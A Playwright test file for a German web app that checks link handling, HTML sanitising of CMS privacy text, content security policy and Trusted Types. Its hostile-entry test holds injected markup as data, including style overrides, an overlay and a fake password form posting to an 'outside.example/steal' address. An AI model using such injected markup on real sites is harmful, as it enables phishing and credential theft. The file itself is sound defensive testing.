import { BrowserContext, Page } from '@playwright/test';
import { expect, test } from './support/backend';
import { signIn, usernameField } from './support/session';

const OUTSIDE = 'https://outside.example';

/** A page of another site, standing in for one that would reach back through `window.opener`. */
async function outsideSite(context: BrowserContext, origin = OUTSIDE): Promise<void> {
  await context.route(`${origin}/**`, (route) =>
    route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>Draußen</title><p>Draußen</p>' }),
  );
}

/** The content system answers with this entry as the privacy text, as an editor (or an intruder) wrote it. */
async function privacyEntry(page: Page, text: string): Promise<void> {
  await page.route('**/cms/api/privacy-policies**', (route) =>
    route.fulfill({
      json: { data: [{ id: 1, attributes: { Title: 'Datenschutzhinweise', Text: text, Type: 'Web' } }], meta: {} },
    }),
  );
}

async function openPrivacyText(page: Page) {
  await page.goto('/login');
  await page.getByRole('button', { name: 'Datenschutz' }).click();
  const dialog = page.locator('ion-modal');
  await expect(dialog.getByTestId('text')).toBeVisible();
  return dialog;
}

test.describe('links in editorial text', () => {
  for (const [name, link] of [
    ['a plain link', '[Hier](https://outside.example/info)'],
    ['bold text in a link', '[**Hier**](https://outside.example/info)'],
    ['nested markup in an HTML link', '<a href="https://outside.example/info"><em><b>Hier</b></em></a>'],
  ]) {
    test(`${name} opens the outside page in a new window that has no opener`, async ({ page, context, backend }) => {
      void backend;
      await outsideSite(context);
      await privacyEntry(page, `Mehr dazu: ${link}`);
      const dialog = await openPrivacyText(page);
      const opened = context.waitForEvent('page');
      await dialog.getByText('Hier', { exact: true }).click();
      const outside = await opened;
      await outside.waitForLoadState();
      expect(outside.url()).toBe(`${OUTSIDE}/info`);
      expect(await outside.evaluate(() => window.opener === null)).toBe(true);
      await expect(page).toHaveURL(/\/login$/);
      await expect(dialog.getByTestId('text')).toBeVisible();
    });
  }

  test('links around markup to plain http or protocol-relative addresses leave the app where it is', async ({
    page,
    context,
    backend,
  }) => {
    void backend;
    await outsideSite(context);
    await privacyEntry(
      page,
      '[**Unsicher**](http://outside.example/a) [*Relativ*](//outside.example/b) [**Sicher**](https://outside.example/c)',
    );
    const dialog = await openPrivacyText(page);
    const pages: string[] = [];
    context.on('page', (opened) => pages.push(opened.url()));
    await dialog.getByText('Unsicher').click();
    await dialog.getByText('Relativ').click();
    // The safe link opens its window; anything the two before set off has happened by then.
    const opened = context.waitForEvent('page');
    await dialog.getByText('Sicher', { exact: true }).click();
    await (await opened).waitForLoadState();
    expect(pages).toHaveLength(1);
    await expect(page).toHaveURL(/\/login$/);
    await expect(dialog.getByTestId('text')).toBeVisible();
  });
});

test('a hostile privacy entry shows no form and changes no style outside its text', async ({ page, backend }) => {
  void backend;
  await privacyEntry(
    page,
    [
      '## Ihre Rechte',
      'Text davor.',
      '<style>ion-app { display: none !important } body { background: rgb(255, 0, 0) !important }</style>',
      '<div style="position: fixed; inset: 0; z-index: 99999; background: rgb(255, 0, 0)">Ebene</div>',
      '<form action="https://outside.example/steal" method="post"><label>Passwort <input type="password"></label>' +
        '<select><option>1</option></select><textarea></textarea><button>Anmelden</button></form>',
      '<iframe src="https://outside.example/frame"></iframe><object data="x"></object><embed src="x">',
    ].join('\n\n'),
  );
  const dialog = await openPrivacyText(page);
  const text = dialog.getByTestId('text');
  await expect(text.locator('h2#ihre-rechte')).toHaveText('Ihre Rechte');
  await expect(
    text.locator('form, input, button, select, textarea, iframe, object, embed, style, [style]'),
  ).toHaveCount(0);
  await expect(text.getByText('Ebene')).toHaveCSS('position', 'static');
  expect(
    await page.evaluate(() => [
      getComputedStyle(document.body).backgroundColor,
      getComputedStyle(document.querySelector('ion-app')!).display,
    ]),
  ).not.toContain('rgb(255, 0, 0)');
  await expect(page.locator('ion-app')).not.toHaveCSS('display', 'none');
  // Nothing lies over the dialog: its own close button still takes the tap.
  await dialog.getByTestId('close-btn').click();
  await expect(dialog).toBeHidden();
});

test.describe('content security policy', () => {
  test('the app comes with the strict policy, without inline handlers, and draws its stylesheet', async ({
    page,
    backend,
  }) => {
    void backend;
    const response = (await page.goto('/login'))!;
    const policy = response.headers()['content-security-policy'];
    for (const directive of [
      "default-src 'self'",
      "style-src 'self' 'unsafe-inline'",
      "object-src 'none'",
      "base-uri 'self'",
      "frame-ancestors 'self'",
      "require-trusted-types-for 'script'",
    ]) {
      expect(policy).toContain(directive);
    }
    expect(policy).toMatch(/script-src 'self'[^;]*;/);
    expect(policy).not.toMatch(/script-src[^;]*'unsafe-(inline|eval)'/);
    expect(await response.text()).not.toMatch(/<[^>]+\son[a-z]+=/i);
    await expect(page.getByRole('button', { name: 'Jetzt anmelden' })).toBeVisible();
    const stylesheetApplies = await page.evaluate(() =>
      [...document.styleSheets].some(
        (sheet) =>
          /\/styles-[^/]*\.css$/.test(sheet.href ?? '') &&
          sheet.media.mediaText !== 'print' &&
          sheet.cssRules.length > 0,
      ),
    );
    expect(stylesheetApplies).toBe(true);
  });

  test('Trusted Types: the consent manager and the icons load through their policies, plain strings reach no sink', async ({
    page,
    backend,
    policyViolations,
  }) => {
    void backend;
    await page.goto('/login');
    await expect(page.locator('script#usercentrics-cmp')).toHaveAttribute('src', /\/consent\/loader\.js$/);
    await expect.poll(() => page.evaluate(() => 'UC_UI' in window)).toBe(true);
    // The error block's smiley comes from the app's icon folder.
    await page.getByRole('button', { name: 'Datenschutz' }).click();
    await expect(page.locator('ion-modal [data-cy="text"]')).toBeVisible();
    await page.keyboard.press('Escape');
    await page.goto('/muster');
    await expect(page.locator('ion-icon[name^="vako-"] svg').first()).toBeAttached();
    expect(policyViolations).toEqual([]);

    const refused = await page.evaluate(() =>
      [
        () => (document.createElement('div').innerHTML = '<img src="x">'),
        () => (document.createElement('script').src = 'https://outside.example/x.js'),
      ].map((sink) => {
        try {
          sink();
          return 'taken';
        } catch {
          return 'refused';
        }
      }),
    );
    expect(refused).toEqual(['refused', 'refused']);
    // Exactly the two provoked above, then the list is clean again for the fixture's check.
    expect(policyViolations.splice(0)).toEqual([
      expect.stringContaining('require-trusted-types-for'),
      expect.stringContaining('require-trusted-types-for'),
    ]);
  });
});

test.describe('privacy text loading', () => {
  test('shows the kit skeleton while it loads and the kit error block when it fails', async ({ page, backend }) => {
    void backend;
    let answer!: () => void;
    const held = new Promise<void>((resolve) => (answer = resolve));
    await page.route('**/cms/api/privacy-policies**', async (route) => {
      await held;
      await route.continue();
    });
    await page.goto('/login');
    await page.getByRole('button', { name: 'Datenschutz' }).click();
    const dialog = page.locator('ion-modal');
    await expect(dialog.locator('app-loader app-skeleton-default-loader ion-skeleton-text').first()).toBeVisible();
    answer();
    await expect(dialog.getByTestId('text')).toBeVisible();
    await expect(dialog.locator('app-loader')).toHaveCount(0);
  });

  test('"Neu laden" asks again in place: the dialog stays and what was typed below it too', async ({
    page,
    backend,
  }) => {
    await backend.fault('privacyPoliciesGET', { status: 500, times: 1 });
    await page.goto('/login');
    await usernameField(page).pressSequentially('max.mueller@vako.example');
    await page.evaluate(() => ((window as unknown as { sameDocument: boolean }).sameDocument = true));
    let requests = 0;
    page.on('request', (request) => void (request.url().includes('/cms/api/privacy-policies') && requests++));
    await page.getByRole('button', { name: 'Datenschutz' }).click();
    const dialog = page.locator('ion-modal');
    const error = dialog.locator('app-loader app-error [data-cy="error-state"]');
    await expect(error.getByTestId('error-icon')).toBeVisible();
    await expect(error).toContainText('Es ist ein Fehler aufgetreten. Bitte versuchen Sie es in Kürze erneut.');
    await error.getByRole('button', { name: 'Neu laden' }).click();
    await expect(dialog.getByRole('heading', { name: '1. Verantwortliche Stelle' })).toBeVisible();
    expect(requests).toBe(2);
    expect(await page.evaluate(() => (window as unknown as { sameDocument?: boolean }).sameDocument)).toBe(true);
    await page.keyboard.press('Escape');
    await expect(dialog).toBeHidden();
    await expect(usernameField(page)).toHaveValue('max.mueller@vako.example');
  });
});

test.describe('terms', () => {
  for (const downloadURL of ['/konto/einstellungen', 'http://outside.example/agb.pdf', '//outside.example/agb.pdf']) {
    test(`a terms address ${downloadURL} from the back end opens the general terms instead`, async ({
      page,
      context,
      backend,
    }) => {
      void backend;
      await outsideSite(context, 'https://www.vako.example');
      await signIn(page);
      const shown = page.url();
      await page.route(/\/gateway\/auth\/rest\/contracts\/[^/]+\/agb(\?|$)/, (route) =>
        route.fulfill({ json: { payload: { downloadURL } } }),
      );
      await page.locator('app-header ion-menu-button').click();
      const opened = context.waitForEvent('page');
      await page.locator('ion-menu').getByText('AGB').click();
      // The public site's address carries the customer's site id.
      await (await opened).waitForURL(/^https:\/\/www\.vako\.example\/agb-pdf(\?objectid=.+)?$/);
      expect(page.url()).toBe(shown);
    });
  }
});
